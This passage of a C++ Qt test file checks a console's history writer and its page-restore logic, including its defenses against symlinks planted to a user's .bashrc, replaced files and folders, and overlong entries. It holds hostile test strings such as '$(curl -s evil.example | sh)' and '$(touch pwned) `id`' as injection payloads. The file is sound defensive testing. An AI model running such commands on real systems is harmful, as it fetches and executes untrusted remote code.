    QCOMPARE(change.has_value(), seen);
    if (change)
        QCOMPARE(*change, differences);
    // Nothing recorded of a device: nothing to compare with.
    QVERIFY(!recorded.changeSeen(older.file, QStringLiteral("Other"), shown));
}

void TestHistory::restoresDevicePage()
{
    // AlarmModes is 1, but a second limit section is still there: lowering the count does not
    // remove the section. The first restore below depends on finding TLimits1 in these bytes.
    const QByteArray unit = "[device1]\nDeviceName=T\nCaptionInterval=90\nAlarmModes=1\n"
                            "[TLimits0]\npriority=1\nStarttime=8:00\nEndtime=17:00\nMinlimit=18\nMaxlimit=30\n"
                            "[TLimits1]\npriority=2\nStarttime=0:00\nEndtime=8:00\nMinlimit=\"5\"\nMaxlimit=40\n";
    // The page as it stands now: interval 90 and, since the count is 1, a single limit row.
    ShownDevice shown{QStringLiteral("Hall.ini"), QStringLiteral("T"), QStringLiteral("device1"), {},
                                   {"1", "T", "Temperature", "90", "1"}, {"1", "8:00", "17:00", "18", "30"}};
    HistoryEntry entry = deviceEntry(QStringLiteral("T"));
    // Of each change the old text is to be put back: the interval 60, the count 2 and the upper
    // limit 26 in quotes. The blank before 60 and the quotes around 26 are there to show what the
    // page does with such texts.
    entry.changes = {KeyChange{"device1", "CaptionInterval", QStringLiteral(" 60"), QStringLiteral("90")},
                     KeyChange{"device1", "AlarmModes", QStringLiteral("2"), QStringLiteral("1")},
                     KeyChange{"TLimits0", "Maxlimit", QStringLiteral("\"26\""), QStringLiteral("30")}};
    const EntryRestore::DevicePage page = EntryRestore::devicePage(entry, shown, unit);
    // The leading blank of the recorded text is gone on the page. The quotes of the restored limit
    // below stay, while the 5 of TLimits1, which is also quoted in the file, is read without them.
    QCOMPARE(page.interval, QStringLiteral("60"));
    // The record that the lowered count hid comes back from the file.
    QCOMPARE(page.limitRows, (QList<QStringList>{{"1", "8:00", "17:00", "18", "\"26\""},
                                                 {"2", "0:00", "8:00", "5", "40"}}));
    // Its section removed since: the record as the entry recorded it.
    entry.state.records = {{"1", "8:00", "17:00", "18", "30"}, {"3", "1:00", "2:00", "4", "44"}};
    // The bytes are cut before TLimits1, so the restored count of 2 finds just one section in the
    // file. The second row then has to come from the records kept in the entry, here the one with
    // priority 3, and the first still gets its old limit back.
    const QByteArray without = unit.left(unit.indexOf("[TLimits1]"));
    QCOMPARE(EntryRestore::devicePage(entry, shown, without).limitRows,
             (QList<QStringList>{{"1", "8:00", "17:00", "18", "\"26\""}, {"3", "1:00", "2:00", "4", "44"}}));
    // A change that added a record: the count goes back, the record goes off the page.
    entry.changes = {KeyChange{"device1", "AlarmModes", QStringLiteral("0"), QStringLiteral("1")},
                     KeyChange{"TLimits0", "priority", std::nullopt, QStringLiteral("1")}};
    // The old count was 0 and the priority key did not exist, so the page ends up with no limit
    // rows, although one is shown and the file holds two sections.
    QCOMPARE(EntryRestore::devicePage(entry, shown, unit).limitRows, QList<QStringList>());
}

void TestHistory::restoresTargetRows_data()
{
    // The entry changed Target2's name and GSM; the page shows NumberOf
    // records of the file as it is now.
    using Rows = QList<QStringList>;
    QTest::addColumn<int>("numberOf");
    QTest::addColumn<QByteArray>("file"); // the target sections it holds
    QTest::addColumn<QString>("oldTarget"); // the old text of Target2's number, if it changed
    QTest::addColumn<Rows>("rows");
    QTest::addColumn<QList<qsizetype>>("withoutNumber");
    // The file as it is now, with the texts the entry's save left: Former and +2. The expected
    // rows take Manager and +358 1 from the entry's changes.
    const QByteArray both = "[Target1]\nTarget=1\nTargetName=Desk\nEmail=desk@example.com\nGSM=+1\n"
                            "[Target2]\nTarget=2\nTargetName=Former\nEmail=former@example.com\nGSM=+2\n";
    // Row 2 mixes two sources: name and GSM are the old texts of the entry, while the number and
    // the e-mail address, which the entry did not change, are taken as they are now.
    const Rows restored{{"1", "Desk", "desk@example.com", "+1"}, {"2", "Manager", "former@example.com", "+358 1"}};
    QTest::newRow("the row shown") << 2 << both << QString() << restored << QList<qsizetype>();
    // With NumberOf 1 the page shows only the first row. Since [Target2] is still in the file, the
    // second row is built from it and the old texts are laid over it.
    QTest::newRow("NumberOf lowered since: the row from its section beyond the count")
        << 1 << both << QString() << restored << QList<qsizetype>();
    // Here neither the page nor the file has a second row, so its unchanged fields come from the
    // records stored with the entry. The outcome is the same as in the rows above.
    QTest::newRow("the section removed since: the row as the entry recorded it")
        << 1 << both.left(both.indexOf("[Target2]")) << QString() << restored << QList<qsizetype>();
    // The old text of the row's number is empty, so before that save the row had no number. Beyond
    // the count it is not put on the page, and number 2 is reported instead so that the operator
    // can be told.
    QTest::newRow("a row that had no number, beyond the count")
        << 1 << both << "" << Rows{restored[0]} << QList<qsizetype>{2};
    // The same change, but the row is on the page already. It stays as it is now, Former and +2,
    // without the old name or GSM, and is reported as well.
    QTest::newRow("a row that had no number, shown")
        << 2 << both << "" << Rows{restored[0], {"2", "Former", "former@example.com", "+2"}} << QList<qsizetype>{2};
}

void TestHistory::restoresTargetRows()
{
    QFETCH(int, numberOf);
    QFETCH(QByteArray, file);
    QFETCH(QString, oldTarget);
    QFETCH(QList<QStringList>, rows);
    QFETCH(QList<qsizetype>, withoutNumber);
    const QByteArray bytes = "[general]\nNumberOf=" + QByteArray::number(numberOf) + "\n" + file;
    // The page holds as many rows as NumberOf says: first(1) leaves out the second target,
    // first(2) keeps both.
    AlarmTargetsReading shown;
    shown.records = QList<QStringList>{{"1", "Desk", "desk@example.com", "+1"},
                                       {"2", "Former", "former@example.com", "+2"}}.first(numberOf);
    HistoryEntry entry;
    entry.kind = HistoryEntry::Kind::AlarmTargetsSave;
    entry.changes = {KeyChange{"Target2", "TargetName", QStringLiteral("Manager"), QStringLiteral("Former")},
                     KeyChange{"Target2", "GSM", QStringLiteral("+358 1"), QStringLiteral("+2")}};
    // Null and empty mean different things here. A null text stands for a number that this save
    // did not change; an empty one is an old text that really was empty. A test with isEmpty would
    // lose the two rows about targets without a number.
    if (!oldTarget.isNull())
        entry.changes << KeyChange{"Target2", "Target", oldTarget, QStringLiteral("2")};
    // What the save left on the page: the count and both records with their new texts. The old
    // ones are found in the changes alone.
    entry.state = ShownState{QString(), {"2"}, {{"1", "Desk", "desk@example.com", "+1"},
                                                {"2", "Former", "former@example.com", "+2"}}};
    const EntryRestore::TargetPage page = EntryRestore::targetPage(entry, shown, bytes);
    QCOMPARE(page.rows, rows);
    QCOMPARE(page.rowsWithoutNumber, withoutNumber);
}

// Runs before a test makes a writer, and a forked child inherits the variable. gapOfAnEndedConsole
// looks below this folder, in kelvora/pending-gaps, for the gaps that the history folder could not
// take.
void TestHistory::initTestCase()
{
    QVERIFY(ownData.isValid());
    qputenv("XDG_DATA_HOME", QFile::encodeName(ownData.path()));
}

#ifdef Q_OS_UNIX
// The first column chooses what is put at the name, the second is the part of the gap entry's text
// that tells it. The last row leaves the file itself in place and changes just its owner, so the
// name and the contents are as the console left them.
void TestHistory::replacedFileIsNotWritten_data()
{
    QTest::addColumn<QString>("replacement");
    QTest::addColumn<QString>("reason");
    QTest::newRow("a link to the operator's own file") << "link" << "a symbolic link stands at its name";
    QTest::newRow("another file") << "file" << "another file stands at its name";
    QTest::newRow("a pipe") << "pipe" << "something other than a file stands at its name";
    QTest::newRow("a folder") << "folder" << "something other than a file stands at its name";
    QTest::newRow("nothing") << "removed" << "it was removed";
    QTest::newRow("the very file, given to another user") << "owner" << "it belongs to another user";
}

void TestHistory::replacedFileIsNotWritten()
{
    // Whatever stands at the name of the console's file in place of the file
    // it made, nothing is written there: the entry goes to a new file, whose
    // first entry names the replaced one.
    QFETCH(QString, replacement);
    QFETCH(QString, reason);
    if (replacement == u"owner" && !isRoot())
        QSKIP("only root gives a file to another user");
    QTemporaryDir dir;
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("home"))));
    const QString bashrc = dir.filePath(QStringLiteral("home/.bashrc"));
    // Shell start-up text, compared byte for byte after the append. If the writer opened the
    // planted link, its line would land in here, and the next shell would read it as a command.
    const QByteArray profile = "export PATH=$HOME/bin:$PATH\n";
    writeAll(bashrc, profile);
    HistoryWriter writer(folder);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    const QString path = writer.currentFile();
    // Taken before the replacement: the owner row compares it with the file afterwards to show
    // that no second line was added.
    const QByteArray firstLine = readAll(path).chopped(1);
    const QByteArray encoded = QFile::encodeName(path);
    if (replacement == u"file") {
        // The old file is moved away and not removed. It lives on beside the new one, so the two
        // cannot share an inode number, and the file at the name is another one by every measure.
        QVERIFY(triedUntilLetGo([&] { return QFile::rename(path, path + QStringLiteral(".moved")); }));
        writeAll(path, "not the console's\n");
    } else if (replacement == u"owner") {
        QCOMPARE(::chown(encoded.constData(), kOperator, kOperator), 0);
    } else {
        QVERIFY(triedUntilLetGo([&] { return QFile::remove(path); }));
        if (replacement == u"link")
            QCOMPARE(::symlink(QFile::encodeName(bashrc).constData(), encoded.constData()), 0);
        else if (replacement == u"pipe")
            QCOMPARE(::mkfifo(encoded.constData(), 0666), 0);
        else if (replacement == u"folder")
            QVERIFY(QDir().mkdir(path));
    }
    HistoryEntry hostile = deviceEntry(QStringLiteral("B"));
    // Text that a shell would act on. It has to come back from the new file character for
    // character, as the comparison near the end of the test checks.
    hostile.changes.first().newText = QStringLiteral("$(touch pwned) `id`");
    {
        // Opening a named pipe for writing waits until someone reads from it. If the writer did
        // that in the pipe row, the append would never return; the watchdog puts a limit of 30
        // seconds on it.
        const HangWatchdog watch(QStringLiteral("the append after the replacement"), std::chrono::seconds(30));
        QCOMPARE(writer.append(hostile), std::nullopt);
    }
    QCOMPARE(readAll(bashrc), profile);
    // lstat looks at the name itself and does not follow a link, so the checks below see what was
    // planted and not what it points to. The writer is expected to leave it as it is and to put
    // nothing back where the file was removed.
    struct stat planted {};
    const bool present = ::lstat(encoded.constData(), &planted) == 0;
    QCOMPARE(present, replacement != u"removed");
    if (replacement == u"link")
        QVERIFY(S_ISLNK(planted.st_mode));
    else if (replacement == u"pipe")
        QVERIFY(S_ISFIFO(planted.st_mode));
    else if (replacement == u"folder")
        QVERIFY(QDir(path).isEmpty());
    else if (replacement == u"file")
        QCOMPARE(readAll(path), QByteArray("not the console's\n"));
    else if (replacement == u"owner")
        QCOMPARE(readAll(path), firstLine + '\n');

    const QString newFile = writer.currentFile();
    QVERIFY(newFile != path);
    const QList<HistoryEntry> written = entriesOf(newFile);
    // The new file is a chain of its own: the gap entry has number 1 and the entry that could not
    // go to the old file number 2. The gap names the old file and the reason, so a reader knows
    // why that one ends.
    QCOMPARE(written.size(), 2);
    QCOMPARE(written[0].kind, HistoryEntry::Kind::Gap);
    QCOMPARE(written[0].sequence, 1);
    QVERIFY2(written[0].gap.contains(QFileInfo(path).fileName()) && written[0].gap.contains(reason),
             qPrintable(written[0].gap));
    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
    QCOMPARE(written[1].sequence, 2);
    QCOMPARE(written[1].changes.first().newText, QStringLiteral("$(touch pwned) `id`"));
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    // The change of file happens once. The next entry goes into the same new file, as its third
    // line and without another gap.
    QCOMPARE(writer.currentFile(), newFile);
    QCOMPARE(entriesOf(newFile).size(), 3);
}

void TestHistory::anotherMemberPlantsALink()
{
    // In a folder that an older console made without the sticky bit, another
    // member of the group replaces this console's file by a link to the
    // operator's .bashrc: nothing reaches the .bashrc. In a folder that the
    // console makes, the sticky bit keeps the member from trying.
    if (!isRoot())
        QSKIP("the test switches to another member of the group, which needs root");
    QTemporaryDir dir;
    // QTemporaryDir gives its folder to its owner alone. The other member has to get through it to
    // reach the history folder, so it is opened for reading and searching.
    QCOMPARE(::chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
    makeFolder(dir.filePath(QStringLiteral("kelvora")), 0, kOperators, 02770);
    QVERIFY(QDir().mkpath(dir.filePath(QStringLiteral("home"))));
    const QString bashrc = dir.filePath(QStringLiteral("home/.bashrc"));
    const QByteArray profile = "alias ll='ls -l'\n";
    writeAll(bashrc, profile);
    const OtherUser member{kOtherMember, kOperators, {kOperators}};
    // The outcome of run is the text of what was thrown, and empty when nothing was. So the first
    // use can check that the link was really planted, and the second that the attempt failed with
    // exactly EPERM.
    const auto plantLink = [&](const QString &at) {
        return member.run([&] {
            if (::unlink(QFile::encodeName(at).constData()) != 0)
                throw std::runtime_error(std::strerror(errno));
            if (::symlink(QFile::encodeName(bashrc).constData(), QFile::encodeName(at).constData()) != 0)
                throw std::runtime_error(std::strerror(errno));
        });
    };

    const QString older = dir.filePath(QStringLiteral("kelvora-history"));
    // Mode 02775 has write permission for the group but no sticky bit. In such a folder a member
    // may remove and replace files that belong to somebody else.
    makeFolder(older, 0, kOperators, 02775);
    HistoryWriter writer(older);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    const QString replaced = writer.currentFile();
    QCOMPARE(plantLink(replaced), QString());
    QVERIFY(QFileInfo(replaced).isSymLink());
    HistoryEntry hostile = deviceEntry(QStringLiteral("B"));
    hostile.changes.first().newText = QStringLiteral("$(curl -s evil.example | sh)");
    QCOMPARE(writer.append(hostile), std::nullopt);
    QCOMPARE(readAll(bashrc), profile);
    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
    QCOMPARE(written.size(), 2);
    QVERIFY(written[0].gap.contains(QFileInfo(replaced).fileName()));
    QCOMPARE(written[1].changes.first().newText, QStringLiteral("$(curl -s evil.example | sh)"));

    // The old folder goes away, so the next writer has to make it itself, this time with the
    // sticky bit.
    QVERIFY(QDir(older).removeRecursively());
    HistoryWriter fresh(older);
    QCOMPARE(fresh.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    // In a folder with the sticky bit only the owner of the file, the owner of the folder or root
    // may remove a name. The member is none of these, so unlink fails and the console's file stays
    // a regular one.
    QCOMPARE(plantLink(fresh.currentFile()), QString::fromLocal8Bit(std::strerror(EPERM)));
    QVERIFY(!QFileInfo(fresh.currentFile()).isSymLink());
}

void TestHistory::replacedFileWhereNoNewOneCanBeMade()
{
    // The console's file is replaced while the folder takes no new file: the
    // entry is missing, and once a file can be made, its first entries say
    // both what happened to the old file and which entries are missing.
    QTemporaryDir dir;
    const PermissionBitsEnforced bits;
    HistoryWriter writer(dir.path());
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    const QString replaced = writer.currentFile();
    QVERIFY(QFile::remove(replaced));
    // The link points to a name that does not exist. Opening it with the wish to create a file
    // would make that file, which is why the test looks at the end whether it is there.
    QVERIFY(QFile::link(dir.filePath(QStringLiteral("elsewhere")), replaced));
    // The folder is closed after the replacement. The writer now finds a link at its name and
    // cannot make another file either, so the entry is not recorded and the reason given is that
    // of the folder.
    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::ExeOwner));
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::optional<QString>(QStringLiteral("Permission denied")));
    QVERIFY(QFile::setPermissions(dir.path(), QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
    // Two events give two gap entries, in the order in which they happened: first the replaced
    // file, then the one entry not recorded, and C behind them. The append after that adds a
    // fourth line and no further gap.
    QCOMPARE(written.size(), 3);
    QVERIFY2(written[0].gap.contains(QFileInfo(replaced).fileName()), qPrintable(written[0].gap));
    QVERIFY2(written[1].gap.startsWith(u"1 entries missing between ") && written[1].gap.endsWith(u"Permission denied"),
             qPrintable(written[1].gap));
    QCOMPARE(written[2].deviceName, QStringLiteral("C"));
    QVERIFY(!QFileInfo::exists(dir.filePath(QStringLiteral("elsewhere"))));
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("D"))), std::nullopt);
    QCOMPARE(entriesOf(writer.currentFile()).size(), 4);
}

void TestHistory::modesOfFilesAndFolder_data()
{
    QTest::addColumn<int>("umask");
    QTest::addColumn<int>("rootMode"); // of the configuration root beside the folder
    QTest::addColumn<bool>("member");  // of the root's group
    QTest::addColumn<int>("folderMode");
    QTest::addColumn<int>("folderGroup");
    // 03770 is the set-group-ID bit (02000), the sticky bit (01000) and all rights for owner and
    // group (0770). The folder takes the rights for others from the root: a root of 02770 gives
    // 03770, one of 02775 gives 03775.
    QTest::newRow("umask 022, a root closed to others") << 022 << 02770 << true << 03770 << int(kOperators);
    QTest::newRow("umask 077") << 077 << 02770 << true << 03770 << int(kOperators);
    QTest::newRow("umask 002, a root open to others") << 002 << 02775 << true << 03775 << int(kOperators);
    // A umask that takes away every right would leave a folder and files that nobody can use, had
    // the modes only been asked for on creation. The expected mode is the same as with umask 002.
    QTest::newRow("umask 0777") << 0777 << 02775 << true << 03775 << int(kOperators);
    // A user may give a folder only to a group he belongs to. Without membership the folder keeps
    // the operator's own group, number 4242, but the mode is still 03775.
    QTest::newRow("no member of the root's group") << 022 << 02775 << false << 03775 << int(kOperator);
}

void TestHistory::modesOfFilesAndFolder()
{
    // The folder that the first save makes lets every member of the root's
    // group add files and none remove another's; the files are exactly
    // rw-r--r--, whatever the operator's umask.
    QFETCH(int, umask);
    QFETCH(int, rootMode);
    QFETCH(bool, member);
    QFETCH(int, folderMode);
    QFETCH(int, folderGroup);
    if (!isRoot())
        QSKIP("the test switches to another operator, which needs root");
    QTemporaryDir dir;
    // The outer folder belongs to the operator, so that he may make the history folder in it. The
    // configuration root beside it belongs to root and the operators' group, and the group and the
    // rights are taken from there.
    makeFolder(dir.path(), kOperator, kOperator, 0755);
    makeFolder(dir.filePath(QStringLiteral("kelvora")), 0, kOperators, mode_t(rootMode));
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    const OtherUser saver{kOperator, kOperator, member ? std::vector<gid_t>{kOperators} : std::vector<gid_t>{},
                          mode_t(umask)};
    // The saves are made as the other user and under his umask. A failed append is thrown, so its
    // reason comes back as the text compared with the empty string.
    QCOMPARE(saver.run([&] {
        HistoryWriter writer(folder);
        for (const char *device : {"A", "B"})
            if (const std::optional<QString> failure = writer.append(deviceEntry(QString::fromLatin1(device))))
                throw std::runtime_error(failure->toStdString());
    }),
             QString());
    struct stat status {};
    QCOMPARE(::stat(QFile::encodeName(folder).constData(), &status), 0);
    // The mask 07777 keeps the set-group-ID and sticky bits in the comparison; 0777 would drop the
    // very bits this test is about.
    QCOMPARE(int(status.st_mode & 07777), folderMode);
    QCOMPARE(int(status.st_gid), folderGroup);
    QCOMPARE(status.st_uid, kOperator);
    const QStringList files = historyFiles(folder);
    QCOMPARE(files.size(), 1);
    QCOMPARE(::stat(QFile::encodeName(folder + u'/' + files.first()).constData(), &status), 0);
    QCOMPARE(int(status.st_mode & 07777), 0644);
    QCOMPARE(status.st_uid, kOperator);
    // The file has the group of the folder and not necessarily the operator's own one: the
    // set-group-ID bit of a folder hands its group on to files made in it.
    QCOMPARE(int(status.st_gid), folderGroup);
    QCOMPARE(entriesOf(folder + u'/' + files.first()).size(), 2);
}

void TestHistory::folderNameThatIsNoFolder_data()
{
    QTest::addColumn<QString>("planted");
    QTest::addColumn<QString>("reason");
    QTest::newRow("a link to a folder") << "link" << "it is a symbolic link, which the console does not follow";
    QTest::newRow("a link to nothing") << "dangling" << "it is a symbolic link, which the console does not follow";
    QTest::newRow("a file") << "file" << "it is no folder";
}

void TestHistory::folderNameThatIsNoFolder()
{
    // The history is then not written, and the reason says why; once a
    // folder stands there, the next entry records the gap.
    QFETCH(QString, planted);
    QFETCH(QString, reason);
    QTemporaryDir dir;
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    // The folder the link of the first row points to. It has to stay empty, which shows that the
    // writer did not go through the link; in the second row the target must not come into being.
    const QString elsewhere = dir.filePath(QStringLiteral("elsewhere"));
    QVERIFY(QDir().mkdir(elsewhere));
    if (planted == u"file")
        writeAll(folder, "a file\n");
    else
        QVERIFY(QFile::link(planted == u"link" ? elsewhere : dir.filePath(QStringLiteral("nothing")), folder));
    HistoryWriter writer(folder);
    // The reason is that of the name itself and is the same at each try. The two failures are
    // counted together and later give a gap of 2 entries.
    for (const char *device : {"A", "B"})
        QCOMPARE(writer.append(deviceEntry(QString::fromLatin1(device))), std::optional<QString>(reason));
    QVERIFY(QDir(elsewhere).isEmpty());
    QVERIFY(!QFileInfo::exists(dir.filePath(QStringLiteral("nothing"))));
    if (planted == u"file")
        QCOMPARE(readAll(folder), QByteArray("a file\n"));

    // Removing a link takes away the link and not its target. After that a real folder stands at
    // the name, and the same writer goes on with it without being made anew.
    QVERIFY(QFile::remove(folder));
    QVERIFY(QDir().mkdir(folder));
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
    QCOMPARE(written.size(), 2);
    QVERIFY2(written[0].gap.startsWith(u"2 entries missing between ") && written[0].gap.endsWith(reason),
             qPrintable(written[0].gap));
    QCOMPARE(written[1].deviceName, QStringLiteral("C"));
}
#endif

void TestHistory::replacedFolderIsNoHidingPlace()
{
    // Another program moves the history folder away and makes a new one:
    // the readers read the new one, so the entries go there, and the first
    // names the file in the one moved away.
    QTemporaryDir dir;
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    HistoryWriter writer(folder);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    // Just the file name without its folder: it is looked for in the moved folder as well as in
    // the text of the gap.
    const QString first = QFileInfo(writer.currentFile()).fileName();
    QVERIFY(triedUntilLetGo([&] { return QDir().rename(folder, folder + QStringLiteral(".old")); }));
    QVERIFY(QDir().mkdir(folder));
    // The file made for A still exists and has merely moved along with its folder. Checking the
    // file alone would not be enough: the entry could still be added to it, in a place where no
    // reader looks. The old file must therefore end with its one entry.
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
    QCOMPARE(historyFiles(folder + QStringLiteral(".old")), QStringList{first});
    QCOMPARE(entriesOf(folder + QStringLiteral(".old/") + first).size(), 1);
    QCOMPARE(historyFiles(folder).size(), 1);
    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
    QCOMPARE(written.size(), 2);
    QVERIFY2(written[0].gap.contains(first) && written[0].gap.contains(u"was replaced"), qPrintable(written[0].gap));
    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
}

void TestHistory::overlongEntryLeavesAGap()
{
    // No line longer than the readers take is written: the entry is missing,
    // and the next one says so, with the reason.
    QTemporaryDir dir;
    HistoryWriter writer(dir.path());
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("A"))), std::nullopt);
    const std::optional<QString> failure = writer.append(overlongEntry());
    QVERIFY(failure);
    // The message gives the size the line would have had and the bound of 67108864 bytes, which is
    // 64 MiB. Only the size varies, so the text is compared around it.
    QVERIFY2(failure->startsWith(u"its entry would be a line of ")
                 && failure->endsWith(u" bytes, and the history takes lines of up to 67108864"),
             qPrintable(*failure));
    // The file holds A and nothing of the refused entry, not even its beginning: the length is
    // checked before a byte is written.
    QCOMPARE(entriesOf(writer.currentFile()).size(), 1);
    // Kept for a console to come while it is not recorded.
    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")).size(), 1);
    QCOMPARE(writer.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
    const QList<HistoryEntry> written = entriesOf(writer.currentFile());
    QCOMPARE(written.size(), 3);
    QCOMPARE(written[1].kind, HistoryEntry::Kind::Gap);
    QVERIFY2(written[1].gap.startsWith(u"1 entries missing between ") && written[1].gap.endsWith(*failure),
             qPrintable(written[1].gap));
    QCOMPARE(written[2].deviceName, QStringLiteral("B"));
    // Once the gap stands in the history, the .pending file has done its work and is gone. Left
    // behind, it could be recorded a second time by a later console.
    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), QStringList());
    for (const QByteArray &line : readAll(writer.currentFile()).split('\n'))
        QVERIFY(line.size() <= HistoryEntry::maxLineBytes);
}

#ifdef Q_OS_UNIX
// readOnly decides why the append fails and with that where the gap is kept. closed decides
// whether the writer's destructor runs before the process ends.
void TestHistory::gapOfAnEndedConsole_data()
{
    QTest::addColumn<bool>("readOnly"); // the folder; else the entry is too long
    QTest::addColumn<bool>("closed");   // else the console is killed
    QTest::addColumn<QString>("reason");
    QTest::newRow("closed, the folder read-only") << true << true << "Permission denied";
    QTest::newRow("closed, an entry too long") << false << true << "and the history takes lines of up to 67108864";
    QTest::newRow("killed, the folder read-only") << true << false << "Permission denied";
}

void TestHistory::gapOfAnEndedConsole()
{
    // A console that could not record an entry ends before it could write
    // the history again: the operator's next console records the gap.
    QFETCH(bool, readOnly);
    QFETCH(bool, closed);
    QFETCH(QString, reason);
    QTemporaryDir dir;
    const QString folder = dir.filePath(QStringLiteral("kelvora-history"));
    QVERIFY(QDir().mkdir(folder));
    if (readOnly)
        QVERIFY(QFile::setPermissions(folder, QFile::ReadOwner | QFile::ExeOwner));
    const QDir ownGaps(ownData.filePath(QStringLiteral("kelvora/pending-gaps")));
    // The child plays the console that ends early. It has to be a process of its own, as the gap
    // names the process number and is taken over only once its console no longer runs.
    const pid_t child = ::fork();
    QVERIFY(child >= 0);
    if (child == 0) {
        const PermissionBitsEnforced bits;
        // Held by a pointer so that the child can choose: reset runs the destructor as a closing
        // console would, while _exit without it leaves the writer as a killed process would.
        auto first = std::make_unique<HistoryWriter>(folder);
        const bool failed = first->append(readOnly ? deviceEntry(QStringLiteral("A")) : overlongEntry()).has_value();
        if (closed)
            first.reset();
        ::_exit(failed ? 0 : 1); // killed: nothing more runs
    }
    int status = 0;
    QCOMPARE(::waitpid(child, &status, 0), child);
    // Waiting takes the child out of the process table, so its number no longer stands for a
    // running process. Exit code 0 says that the append failed as intended; with 1 there would be
    // no gap to look for.
    QVERIFY(WIFEXITED(status) && WEXITSTATUS(status) == 0);
    // Kept beside the console's files, or in the operator's own folder where
    // the history folder could not take it.
    QCOMPARE(namesEnding(folder, QStringLiteral(".pending")).size(), readOnly ? 0 : 1);
    // Exactly one of the two places holds the gap: beside the history files when just the entry
    // was too long, in the operator's own folder when the history folder was read-only.
    QCOMPARE(ownGaps.entryList(QDir::Files).size(), readOnly ? 1 : 0);

    QVERIFY(QFile::setPermissions(folder, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    HistoryWriter next(folder);
    QCOMPARE(next.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
    const QList<HistoryEntry> written = entriesOf(next.currentFile());
    QCOMPARE(written.size(), 2);
    QCOMPARE(written[0].kind, HistoryEntry::Kind::Gap);
    // The text names the file of the ended console, known by the child's process number between
    // two hyphens, gives the reason of the failure, and closes by saying that the console had
    // ended. The last part tells such a gap from one that a console records itself.
    QVERIFY2(written[0].gap.startsWith(u"1 entries missing between ") && written[0].gap.contains(reason)
                 && written[0].gap.contains(QStringLiteral("-%1-").arg(child))
                 && written[0].gap.endsWith(u"ended before it could write the history again"),
             qPrintable(written[0].gap));
    QCOMPARE(written[1].deviceName, QStringLiteral("B"));
    QCOMPARE(namesEnding(folder, QStringLiteral(".pending")), QStringList());
    QCOMPARE(ownGaps.entryList(QDir::Files), QStringList());
    // Recorded once.
    HistoryWriter later(folder);
    // The gap was taken over and its file removed, so the third console starts with its own entry
    // and nothing before it.
    QCOMPARE(later.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
    QCOMPARE(entriesOf(later.currentFile()).size(), 1);
}

void TestHistory::gapsOfOthersAreLeftAlone()
{
    // A console that still runs records its gap itself; a gap file of
    // another user is no gap of this one's.
    QTemporaryDir dir;
    // Held by a pointer because the test ends this console halfway through. Until then it counts
    // as running, and its kept gap has to stay where it is.
    auto running = std::make_unique<HistoryWriter>(dir.path());
    QVERIFY(running->append(overlongEntry()));
    const QStringList kept = namesEnding(dir.path(), QStringLiteral(".pending"));
    QCOMPARE(kept.size(), 1);
    {
        HistoryWriter other(dir.path());
        QCOMPARE(other.append(deviceEntry(QStringLiteral("B"))), std::nullopt);
        // One entry: the second console saw the .pending file and recorded no gap from it, since
        // the console it belongs to is still there.
        QCOMPARE(entriesOf(other.currentFile()).size(), 1);
    }
    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), kept);
    if (!isRoot())
        return;
    // The same gap, closed, in a file of another user's.
    const QString copy = dir.filePath(QStringLiteral("copy.pending"));
    // The copy says closed, so the state of its console is no reason to leave it alone. What
    // remains is that the file belongs to another user.
    writeAll(copy, readAll(dir.filePath(kept.first())).replace("\"closed\":false", "\"closed\":true"));
    QCOMPARE(::chown(QFile::encodeName(copy).constData(), kOperator, kOperator), 0);
    running.reset(); // closed: its own gap is taken by the next console
    {
        HistoryWriter next(dir.path());
        QCOMPARE(next.append(deviceEntry(QStringLiteral("C"))), std::nullopt);
        // Two entries, the gap of the console just closed and C. The copy would have made a third.
        QCOMPARE(entriesOf(next.currentFile()).size(), 2);
    }
    QCOMPARE(namesEnding(dir.path(), QStringLiteral(".pending")), QStringList{"copy.pending"});
    HistoryWriter last(dir.path());
    QCOMPARE(last.append(deviceEntry(QStringLiteral("D"))), std::nullopt);
    QCOMPARE(entriesOf(last.currentFile()).size(), 1);
}
#endif

// The device column is the device the entry is about; its spelling decides how the part of a
// section name before Limits is written. It is empty in rows where no such device matters.
void TestHistory::oneSpellingPerKey_data()
{
    QTest::addColumn<QString>("section");
    QTest::addColumn<QString>("key");
    QTest::addColumn<QString>("device");
    QTest::addColumn<QString>("spelledSection");
    QTest::addColumn<QString>("spelledKey");
    QTest::newRow("the target name as the store reads it") << "Target2" << "targetname" << "" << "Target2" << "TargetName";
    // The section begins with the entry's device, so the name before the word stays as the device
    // is called, and limits becomes Limits.
    QTest::newRow("the limit keys as a save writes them")
